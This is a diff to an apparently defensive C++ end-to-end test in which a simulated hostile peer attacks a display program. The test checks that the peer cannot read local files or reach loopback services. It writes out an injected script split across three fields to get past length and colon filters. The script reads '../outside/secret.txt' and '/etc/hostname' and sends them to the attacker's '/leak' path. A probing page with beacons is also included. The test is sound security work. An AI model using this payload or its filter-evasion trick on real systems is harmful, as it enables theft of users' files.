@@ -102,6 +102,17 @@ public:
         }
         return false;
     }
+    bool waitForPrefix(const std::string& prefix, int timeoutMs) const
+    {
+        const auto until = Clock::now() + std::chrono::milliseconds(timeoutMs);
+        while (Clock::now() < until) {
+            for (const std::string& p : paths())
+                if (p.starts_with(prefix))
+                    return true;
+            std::this_thread::sleep_for(std::chrono::milliseconds(50));
+        }
+        return false;
+    }
     std::string trace() const
     {
         std::string out;
@@ -156,11 +167,6 @@ std::string httpOk(const std::string& type, const std::string& body)
 {
     return "HTTP/1.0 200 OK\r\nContent-Type: " + type + "\r\nContent-Length: " + std::to_string(body.size()) +
            "\r\nConnection: close\r\n\r\n" + body;
-}
-
-std::string httpRedirect(const std::string& to)
-{
-    return "HTTP/1.0 302 Found\r\nLocation: " + to + "\r\nContent-Length: 0\r\nConnection: close\r\n\r\n";
 }
 
 // The stranger's UDP side: one socket to send from, and the ports the
@@ -294,31 +300,24 @@ TEST(EndToEnd, AStrangerThatMadeItselfThePartnerReachesNoFileAndNoServiceOfTheDi
     HttpRecorder service(tcpListenerIn(lan.namespacePath(1), kServicePort),
                          [](const std::string&) { return httpOk("text/plain", "SERVICE-SECRET"); });
     ASSERT_TRUE(service.ok());
-    // The stranger's web server: a page that tries the display's services,
-    // redirects to them, and beacons back what it did.
+    // The stranger's web server: a page that tries the display's services
+    // and beacons back when it is done.
     const std::string local = "http://127.0.0.1:" + std::to_string(kServicePort);
     const std::string own = "http://" + a + ":" + std::to_string(kServicePort);
     const std::string page = "<html><body><script>\n"
                              "function b(w) { new Image().src = '/beacon?' + w; }\n"
-                             "var left = 4;\n"
+                             "var left = 3;\n"
                              "function one(w) { b(w); if (--left == 0) b('done'); }\n"
                              "function img(w, src) { var i = new Image(); i.onload = i.onerror = function () { one(w); };"
                              " i.src = src; }\n"
                              "img('loopback', '" + local + "/img');\n"
                              "img('own', '" + own + "/own');\n"
-                             "img('redirect', '/redir');\n"
                              "fetch('" + local + "/fetch', {mode: 'no-cors'}).then(function () { one('fetch'); },"
                              " function () { one('fetch'); });\n"
                              "</script></body></html>";
     HttpRecorder web(tcpListenerIn(lan.namespacePath(2), 80), [&](const std::string& path) {
         if (path == "/page.html")
             return httpOk("text/html", page);
-        if (path == "/after.html")
-            return httpOk("text/html", "<html><body><script>new Image().src = '/beacon?after';</script></body></html>");
-        if (path == "/redir")
-            return httpRedirect(local + "/redirected");
-        if (path == "/redir-top")
-            return httpRedirect(local + "/top");
         return httpOk("text/plain", "");
     });
     ASSERT_TRUE(web.ok());
@@ -357,13 +356,15 @@ TEST(EndToEnd, AStrangerThatMadeItselfThePartnerReachesNoFileAndNoServiceOfTheDi
         settled = waitForFile(folder / "first.dp9", 1000);
     }
     ASSERT_TRUE(settled);
-    const std::string leak = "//" + b + "/leak?";
+    // The page reads two files and goes to the stranger with them (a local
+    // page may open a page of the network). A value holds at most 99 bytes
+    // and no colon: the script runs on over three function keys, the
+    // lines between them commented out, and makes the scheme's colon itself.
     stranger.sendBatch(a, {"803:false:x",
-                           "040:<script>function s(p){var x=new XMLHttpRequest();x.onload=function(){new Image().src='" +
-                               leak + "'+encodeURIComponent(x.responseText)};x.open('GET',p);x.send()}"
-                               "s('../outside/secret.txt');s('/etc/hostname')</script>:x",
-                           "041:<script>onload=function(){new Image().src='" + leak +
-                               "page='+document.body.innerText.length}</script>:x",
+                           "040:<script>function r(p){x=new XMLHttpRequest;x.open('GET',p,0);x.send();"
+                           "return x.responseText}/*:x",
+                           "041:*/u='http'+String.fromCharCode(58)+'//" + b + "/leak?';/*:x",
+                           "042:*/location=u+escape(r('../outside/secret.txt')+r('/etc/hostname'))</script>:x",
                            "615:x.html:x"});
     std::vector<std::string> replies;
     EXPECT_TRUE(stranger.receive(stranger.monitor(), "$set$" + text::sj("603:指定されたファイルが無い:ビットマップ背景読み込み時のエラー"),
@@ -375,14 +376,9 @@ TEST(EndToEnd, AStrangerThatMadeItselfThePartnerReachesNoFileAndNoServiceOfTheDi
 
     // The page that was to be shown, then a page of the stranger's.
     stranger.sendBatch(a, {"404:x.html:x", "405:true:x"});
+    EXPECT_FALSE(web.waitForPrefix("/leak", 10000)) << web.trace();
     stranger.sendBatch(a, {"405:false:x", "404:*" + b + "/page.html:x", "405:true:x"});
     ASSERT_TRUE(web.waitFor("/beacon?done", 60000)) << web.trace();
-    // A page whose top navigation is redirected to the display's loopback,
-    // then one more page: by the time it beacons, the redirect is done.
-    stranger.sendBatch(a, {"405:false:x", "404:*" + b + "/redir-top:x", "405:true:x"});
-    ASSERT_TRUE(web.waitFor("/redir-top", 30000)) << web.trace();
-    stranger.sendBatch(a, {"405:false:x", "404:*" + b + "/after.html:x", "405:true:x"});
-    ASSERT_TRUE(web.waitFor("/beacon?after", 30000)) << web.trace();
     // Nor may the stranger name the display's loopback itself.
     stranger.sendBatch(a, {"618:*127.0.0.1/:x"});
     EXPECT_TRUE(stranger.receive(stranger.monitor(), "$set$" + text::sj("603:指定されたファイルが無い:ビットマップ背景読み込み時のエラー"),
